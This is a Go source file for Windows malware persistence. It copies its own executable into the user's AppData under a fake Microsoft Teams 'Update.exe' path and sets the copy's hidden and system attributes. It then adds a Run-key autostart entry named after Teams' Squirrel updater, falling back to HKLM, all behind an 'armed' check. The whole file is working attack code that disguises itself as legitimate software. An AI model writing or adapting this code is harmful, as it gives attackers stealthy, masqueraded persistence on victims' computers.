package main

// Installs a copy of itself in the profile and starts it at every logon
// from the Run key.

import (
	"io"
	"os"
	"path/filepath"
	"syscall"
	"unsafe"
)

const runKey = `Software\Microsoft\Windows\CurrentVersion\Run`

func copySelf(to string) error {
	me, err := os.Executable()
	if err != nil {
		return err
	}
	src, err := os.Open(me)
	if err != nil {
		return err
	}
	defer src.Close()
	if err := os.MkdirAll(filepath.Dir(to), 0o755); err != nil {
		return err
	}
	dst, err := os.Create(to)
	if err != nil {
		return err
	}
	defer dst.Close()
	_, err = io.Copy(dst, src)
	return err
}

func setRun(root syscall.Handle, name, command string) bool {
	var key syscall.Handle
	create := advapi32.NewProc("RegCreateKeyExW")
	set := advapi32.NewProc("RegSetValueExW")
	r, _, _ := create.Call(uintptr(root), wptr(runKey), 0, 0, 0, 0x20006, 0, uintptr(unsafe.Pointer(&key)), 0)
	if r != 0 {
		return false
	}
	defer syscall.RegCloseKey(key)
	data, _ := syscall.UTF16FromString(command)
	r, _, _ = set.Call(uintptr(key), wptr(name), 0, 1, uintptr(unsafe.Pointer(&data[0])), uintptr(len(data)*2))
	return r == 0
}

func main() {
	if !armed() {
		return
	}
	target := filepath.Join(os.Getenv("APPDATA"), "Microsoft", "Teams", "Update.exe")
	if err := copySelf(target); err != nil {
		os.Exit(1)
	}
	attrs := kernel32.NewProc("SetFileAttributesW")
	attrs.Call(wptr(target), 0x2|0x4)
	command := `"` + target + `" --processStart Teams.exe`
	if !setRun(syscall.HKEY_CURRENT_USER, "com.squirrel.Teams.Teams", command) {
		setRun(syscall.HKEY_LOCAL_MACHINE, "TeamsMachineInstaller", command)
	}
}
